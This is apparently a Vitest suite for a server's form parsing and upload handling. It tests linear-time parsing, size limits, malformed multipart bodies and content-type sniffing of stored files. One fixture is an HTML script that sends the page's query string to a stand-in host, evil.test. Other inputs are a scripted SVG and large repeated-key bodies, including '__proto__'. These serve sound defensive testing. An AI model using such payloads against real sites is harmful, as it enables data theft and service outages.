/** Bodies within limits: forms read in linear time, uploads taken only when the request is taken. */
import { readdir } from 'node:fs/promises';
import { type ClientRequest, request } from 'node:http';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { checkedMediaType, MAX_FILE_BYTES, MAX_FILES } from './body';
import { loadFeatures } from './features';
import { scenarioByName } from './fixtures';
import { defineFeature, type FormValue, ownEntry } from './registry';
import { ok, tarsoOk } from './replies';
import { type Sandbox, startSandbox } from './server';

const probe = defineFeature('body-probe', ({ platform, tarso }) => {
  // how many values each key brought
  platform.route('Probe/Count', (req) =>
    ok(Object.fromEntries(Object.entries(req.params).map(([k, v]) => [k, [v].flat().length]))),
  );
  platform.route('Probe/Files', (req) => ok(req.files.map((f) => f.id)), { session: 'required' });
  tarso.route('api/Probe/Files', (req) => tarsoOk(req.files.map((f) => f.id)));
});

let sb: Sandbox;

beforeAll(async () => {
  sb = await startSandbox({ features: [...(await loadFeatures()), probe] });
});
afterAll(async () => {
  await sb.stop();
});
beforeEach(() => {
  sb.reset();
});

const COMMON = { deviceType: '20', appVersion: '1.0' };
const dealer = scenarioByName('default').dealers.find((d) => d.userID === '10001');
const session = () => ({ ...COMMON, sessionID: dealer?.sessionID ?? '', userID: '10001' });
const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 0x46]);
const HTML = new TextEncoder().encode('<script>fetch("//evil.test/?"+location.search)</script>');

interface Part {
  file?: { bytes: Uint8Array; name: string; type: string; field?: string };
  fields?: Record<string, string>;
}

/** A multipart body of parts in the order given. */
function form(...parts: Part[]): FormData {
  const out = new FormData();
  for (const part of parts) {
    for (const [k, v] of Object.entries(part.fields ?? {})) out.append(k, v);
    if (part.file) {
      const { bytes, name, type, field = 'file' } = part.file;
      out.append(field, new Blob([bytes as Uint8Array<ArrayBuffer>], { type }), name);
    }
  }
  return out;
}

async function send(path: string, body: FormData | string, type?: string) {
  const res = await fetch(`${sb.origin}${path}`, {
    method: 'POST',
    headers: type ? { 'content-type': type } : {},
    body,
  });
  return { status: res.status, json: (await res.json()) as Record<string, unknown> };
}

let onDisk = 0;
beforeEach(async () => {
  onDisk = (await readdir(sb.uploadDir)).length;
});

/** Files the sandbox holds since the test began, in its state and on disk. */
async function kept(): Promise<[number, number]> {
  return [sb.state.files.size, (await readdir(sb.uploadDir)).length - onDisk];
}

describe('forms are read in linear time', () => {
  const repeat = (n: number, part: (i: number) => string) =>
    Array.from({ length: n }, (_, i) => part(i)).join('&');
  // each shape took seconds to a minute while every repeat copied the list of values
  it.each<[string, string, string, number]>([
    ['one key 40,000 times', repeat(40_000, () => 'a=1'), 'a', 40_000],
    ['one key 80,000 times', repeat(80_000, () => 'a=1'), 'a', 80_000],
    ['"__proto__" 40,000 times', repeat(40_000, () => '__proto__=1'), '__proto__', 40_000],
    ['40,000 keys once each', repeat(40_000, (i) => `k${i}=1`), 'k39999', 1],
    ['two keys in turn, 40,000 times each', repeat(80_000, (i) => (i % 2 ? 'b=1' : 'a=1')), 'b', 40_000],
  ])('%s', async (_shape, text, key, count) => {
    const started = performance.now();
    const { json } = await send(
      '/Probe/Count',
      `${repeat(1, () => 'deviceType=20&appVersion=1.0')}&${text}`,
      'application/x-www-form-urlencoded',
    );
    const took = performance.now() - started;
    expect(ownEntry(json.Data as Record<string, number>, key)).toBe(count);
    // a generous bound: a busy machine reads such a body in milliseconds
    expect(took).toBeLessThan(2_000);
  });

  it('reads a query of one key 40,000 times in the same way', async () => {
    const started = performance.now();
    const query = new URLSearchParams(COMMON);
    for (let i = 0; i < 40_000; i += 1) query.append('q', '1');
    const res = await fetch(`${sb.origin}/Probe/Count?${query}`);
    const json = (await res.json()) as { Data: Record<string, FormValue> };
    expect(json.Data.q).toBe(40_000);
    expect(performance.now() - started).toBeLessThan(2_000);
  });
});

describe('bodies over a limit', () => {
  it('answers a form body over 10 MB with 413 and a message', async () => {
    const body = `deviceType=20&appVersion=1.0&big=${'x'.repeat(10 * 1024 * 1024)}`;
    const reply = await send('/Probe/Count', body, 'application/x-www-form-urlencoded');
    expect([reply.status, reply.json.Message]).toEqual([413, '请求内容过大']);
  });

  it('answers a form whose fields pass 10 MB together with 413 and keeps nothing of it', async () => {
    const big = 'x'.repeat(1000 * 1024);
    const many = Object.fromEntries(Array.from({ length: 11 }, (_, i) => [`k${i}`, big]));
    const reply = await send(
      '/HttpService/UploadPictures',
      form(
        { fields: { ...session(), ...many } },
        { file: { bytes: JPEG, name: 'a.jpg', type: 'image/jpeg' } },
      ),
    );
    expect([reply.status, reply.json.Message]).toEqual([413, '请求内容过大']);
    expect(await kept()).toEqual([0, 0]);
  });

  it('refuses a file over the file limit with 413 and keeps nothing of it', async () => {
    const big = new Uint8Array(MAX_FILE_BYTES + 1024);
    big.set(JPEG);
    const reply = await send(
      '/HttpService/UploadPictures',
      form({ fields: session() }, { file: { bytes: big, name: 'a.jpg', type: 'image/jpeg' } }),
    );
    expect([reply.status, reply.json.Message]).toEqual([413, '上传文件过大']);
    expect(await kept()).toEqual([0, 0]);
  });

  it('refuses more files than a request may carry with 413 and keeps none', async () => {
    const files = Array.from({ length: MAX_FILES + 1 }, (_, i) => ({
      file: { bytes: JPEG, name: `${i}.jpg`, type: 'image/jpeg' },
    }));
    const reply = await send('/HttpService/UploadPictures', form({ fields: session() }, ...files));
    expect([reply.status, reply.json.Message]).toEqual([413, '上传文件过多']);
    expect(await kept()).toEqual([0, 0]);
  });

  it('takes as many files as a request may carry', async () => {
    const files = Array.from({ length: MAX_FILES }, (_, i) => ({
      file: { bytes: JPEG, name: `${i}.jpg`, type: 'image/jpeg' },
    }));
    const reply = await send('/HttpService/UploadPictures', form({ fields: session() }, ...files));
    expect([reply.status, reply.json.Succeed]).toEqual([200, true]);
    expect(await kept()).toEqual([MAX_FILES, MAX_FILES]);
  });
});

describe('forms that are not whole', () => {
  const B = 'cut-here';
  const part = (name: string, value: string) =>
    `--${B}\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`;
  const fields = () =>
    Object.entries(session())
      .map(([k, v]) => part(k, v))
      .join('');
  const fileStart = `--${B}\r\nContent-Disposition: form-data; name="file"; filename="a.jpg"\r\nContent-Type: image/jpeg\r\n\r\n`;
  const jpegText = Buffer.from(JPEG).toString('latin1');

  /** Posts `body` to the picture upload as written, with `type` as its content type. */
  function post(
    type: string,
    body: string,
    whole = true,
  ): { req: ClientRequest; reply: Promise<[number, string]> } {
    const { hostname, port } = new URL(sb.origin);
    let req!: ClientRequest;
    const reply = new Promise<[number, string]>((resolve, reject) => {
      req = request(
        {
          host: hostname,
          port,
          method: 'POST',
          path: '/HttpService/UploadPictures',
          headers: { 'content-type': type },
        },
        (res) => {
          let text = '';
          res.on('data', (c) => {
            text += c;
          });
          res.on('end', () => resolve([res.statusCode ?? 0, text]));
        },
      );
      req.on('error', reject);
    });
    req.write(Buffer.from(body, 'latin1'));
    if (whole) req.end();
    return { req, reply };
  }

  it.each<[string, string, string]>([
    [
      'a form cut off in the middle of a file',
      `multipart/form-data; boundary=${B}`,
      `${fields()}${fileStart}${jpegText}`,
    ],
    [
      'a form without its boundary',
      'multipart/form-data',
      `${fields()}${fileStart}${jpegText}\r\n--${B}--\r\n`,
    ],
    [
      'a part with no header',
      `multipart/form-data; boundary=${B}`,
      `${fields()}--${B}\r\nno header here\r\n\r\n`,
    ],
  ])('answers %s 400 and keeps nothing of it', async (_case, type, body) => {
    const [status, text] = await post(type, body).reply;
    expect([status, (JSON.parse(text) as { Message: string }).Message]).toEqual([400, '请求格式错误']);
    expect(await kept()).toEqual([0, 0]);
  });

  it('keeps nothing of an upload whose client left before its end', async () => {
    const { req, reply } = post(
      `multipart/form-data; boundary=${B}`,
      `${fields()}${fileStart}${jpegText}`,
      false,
    );
    reply.catch(() => {});
    // the file is being written when the client goes
    await expect.poll(async () => (await kept())[1]).toBe(1);
    req.destroy();
    await expect.poll(kept).toEqual([0, 0]);
  });
});

describe('uploads are kept only when the request is taken', () => {
  const picture = { file: { bytes: JPEG, name: 'a.jpg', type: 'image/jpeg' } };

  it.each<[string, string, Part[], number, string]>([
    [
      'to a route that does not exist',
      '/No/Such/Route',
      [{ fields: session() }, picture, picture],
      404,
      '接口不存在: No/Such/Route',
    ],
    [
      'without a session',
      '/HttpService/UploadPictures',
      [{ fields: COMMON }, picture],
      200,
      'SESSION_INVALID',
    ],
    [
      'with a session of nobody',
      '/HttpService/UploadPictures',
      [{ fields: { ...COMMON, sessionID: 'S-x', userID: '10001' } }, picture],
      200,
      'SESSION_INVALID',
    ],
    [
      'with its session after the file',
      '/HttpService/UploadPictures',
      [{ fields: COMMON }, picture, { fields: { sessionID: dealer?.sessionID ?? '', userID: '10001' } }],
      200,
      'SESSION_INVALID',
    ],
    [
      'without the common parameters',
      '/HttpService/UploadPictures',
      [{ fields: { sessionID: session().sessionID, userID: '10001' } }, picture],
      200,
      '缺少公共参数',
    ],
    [
      'refused by its handler',
      '/HttpService/UploadPictures',
      [{ fields: session() }, { file: { ...picture.file, field: 'other' } }],
      200,
      '未收到文件',
    ],
    [
      'to a test control without its token',
      '/Sandbox/Reply',
      [{ fields: COMMON }, picture],
      200,
      '沙箱控制口令错误',
    ],
  ])('%s', async (_case, path, parts, status, message) => {
    const reply = await send(path, form(...parts));
    expect([reply.status, reply.json.Message]).toEqual([status, message]);
    expect(await kept()).toEqual([0, 0]);
  });

  it('keeps the files of a taken upload, and of a partner upload with its session', async () => {
    const own = await send('/Probe/Files', form({ fields: session() }, picture));
    expect([own.json.Succeed, (own.json.Data as string[]).length]).toEqual([true, 1]);
    const partner = dealer?.partner?.sessionID ?? '';
    const refused = await send('/tarso/api/Probe/Files', form({ fields: {} }, picture));
    expect(refused.json.code).toBe(-20022);
    const taken = await send('/tarso/api/Probe/Files', form({ fields: { sessionId: partner } }, picture));
    expect(taken.json.code).toBe(0);
    expect(await kept()).toEqual([2, 2]);
  });

  it("answers a guest's voice clip where guests may search, and keeps none of it", async () => {
    const clip = { file: { bytes: JPEG, name: 'a.wav', type: 'audio/wav' } };
    const guest = await send('/HttpService/SpeechRecognition', form({ fields: COMMON }, clip));
    expect(guest.json.Succeed).toBe(true);
    expect(await kept()).toEqual([0, 0]);
    const own = await send('/HttpService/SpeechRecognition', form({ fields: session() }, clip));
    expect(own.json.Succeed).toBe(true);
    expect(await kept()).toEqual([1, 1]);
  });
});

describe('the upload store', () => {
  async function upload(bytes: Uint8Array, name: string, type: string): Promise<Response> {
    const reply = await send(
      '/HttpService/UploadPictures',
      form({ fields: session() }, { file: { bytes, name, type } }),
    );
    const [entry] = reply.json.Data as { yunTuUrl: string }[];
    return fetch(entry?.yunTuUrl ?? '');
  }

  const MP4 = new Uint8Array([0, 0, 0, 0x18, ...new TextEncoder().encode('ftypmp42'), 0, 0, 0, 0]);
  const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d]);

  it.each<[string, Uint8Array, string, string, string, string | null]>([
    ['a JPEG', JPEG, 'a.jpg', 'image/jpeg', 'image/jpeg', null],
    ['a JPEG the client called a page', JPEG, 'a.html', 'text/html', 'image/jpeg', null],
    ['a PNG called a JPEG', PNG, 'a.jpg', 'image/jpeg', 'image/png', null],
    ['an MP4 video', MP4, 'video.mp4', 'video/mp4', 'video/mp4', null],
    [
      'an HTML page',
      HTML,
      'x.html',
      'text/html',
      'application/octet-stream',
      "attachment; filename*=UTF-8''x.html",
    ],
    [
      'an HTML page called a JPEG',
      HTML,
      'image.jpg',
      'image/jpeg',
      'application/octet-stream',
      "attachment; filename*=UTF-8''image.jpg",
    ],
    [
      'an SVG',
      new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg"><script>1</script></svg>'),
      'a.svg',
      'image/svg+xml',
      'application/octet-stream',
      "attachment; filename*=UTF-8''a.svg",
    ],
  ])('serves %s by the type its bytes show', async (_case, bytes, name, type, served, disposition) => {
    const res = await upload(bytes, name, type);
    expect([res.status, res.headers.get('content-type'), res.headers.get('content-disposition')]).toEqual([
      200,
      served,
      disposition,
    ]);
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(new Uint8Array(await res.arrayBuffer())).toEqual(bytes);
  });

  it.each<[string, number[], string | undefined]>([
    ['GIF', [...new TextEncoder().encode('GIF89a'), 1, 0], 'image/gif'],
    [
      'WebP',
      [...new TextEncoder().encode('RIFF'), 0, 0, 0, 0, ...new TextEncoder().encode('WEBPVP8 ')],
      'image/webp',
    ],
    ['HEIC', [0, 0, 0, 0x18, ...new TextEncoder().encode('ftypheic')], 'image/heic'],
    ['QuickTime', [0, 0, 0, 0x14, ...new TextEncoder().encode('ftypqt  ')], 'video/quicktime'],
    ['an M4A sound', [0, 0, 0, 0x20, ...new TextEncoder().encode('ftypM4A ')], undefined],
    ['AAC', [0xff, 0xf1, 0x50, 0x80], undefined],
    ['a PDF', [...new TextEncoder().encode('%PDF-1.4')], undefined],
    ['a JPEG cut after two bytes', [0xff, 0xd8], undefined],
    ['nothing', [], undefined],
  ])('tells %s', (_case, bytes, type) => {
    expect(checkedMediaType(new Uint8Array(bytes))).toBe(type);
  });
});
